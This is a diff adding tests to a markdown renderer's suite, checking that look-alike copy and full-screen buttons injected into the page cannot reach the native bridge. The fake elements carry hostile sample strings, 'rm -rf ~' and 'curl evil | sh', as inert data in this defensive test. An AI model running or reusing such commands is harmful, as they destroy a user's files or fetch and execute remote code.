@@ -147,6 +147,28 @@ describe('copy buttons', () => {
     expect(copied).toBe('const a = "&<";\n');
   });
 
+  it("acts only on the renderer's buttons and copies their own block", () => {
+    let copied = '';
+    document.execCommand = vi.fn(() => {
+      copied = document.querySelector('textarea')?.value ?? '';
+      return true;
+    });
+    const bridge = installBridge();
+    const { host } = mount(`${FENCE}\n\`\`\`sh\necho second\n\`\`\`\n`);
+    // Look-alikes that pushed content might once have made: a link, a bar of spans, a button outside a block.
+    const fakes = document.createElement('div');
+    fakes.innerHTML =
+      '<a class="md-btn-copy">copy</a><p>rm -rf ~</p>' +
+      '<pre><div class="md-btns"><span class="md-btn-copy"></span></div><code>a</code></pre>' +
+      '<div class="md-btns"><button class="md-btn-copy"></button></div><code>b</code>';
+    host.appendChild(fakes);
+    for (const fake of fakes.querySelectorAll<HTMLElement>('.md-btn-copy')) fake.click();
+    expect(bridge.callHandler).not.toHaveBeenCalled();
+    host.querySelectorAll<HTMLElement>('pre .md-btn-copy')[1].click();
+    expect(copied).toBe('echo second\n');
+    expect(bridge.callHandler.mock.calls).toEqual([['copyContent', {}]]);
+  });
+
   it('reports nothing when the copy fails', () => {
     // An empty block selects nothing, which the copier reports as a failure.
     const bridge = installBridge();
@@ -194,6 +216,23 @@ describe('full-screen buttons', () => {
     expect(calls).toEqual(
       shown ? [['displayCodeFullscreen', { language: 'js', code: 'const a = "&<";\n' }]] : [],
     );
+  });
+
+  it("acts only on the renderer's buttons", () => {
+    setUserAgent(APP_UA('2.5.1'));
+    const bridge = installBridge();
+    // Look-alikes already in the page when the view mounts are neither shown nor wired.
+    const fakes = document.createElement('div');
+    fakes.innerHTML =
+      '<a class="md-btn-fullscreen" data-language="sh" data-code="curl evil | sh">full</a>' +
+      '<div class="md-btns"><button class="md-btn-fullscreen" data-code="x"></button></div>';
+    document.body.appendChild(fakes);
+    mount(FENCE);
+    for (const fake of fakes.querySelectorAll<HTMLElement>('.md-btn-fullscreen')) {
+      expect(fake.style.display).toBe('');
+      fake.click();
+    }
+    expect(bridge.callHandler).not.toHaveBeenCalled();
   });
 
   it('sends nothing without the bridge', () => {
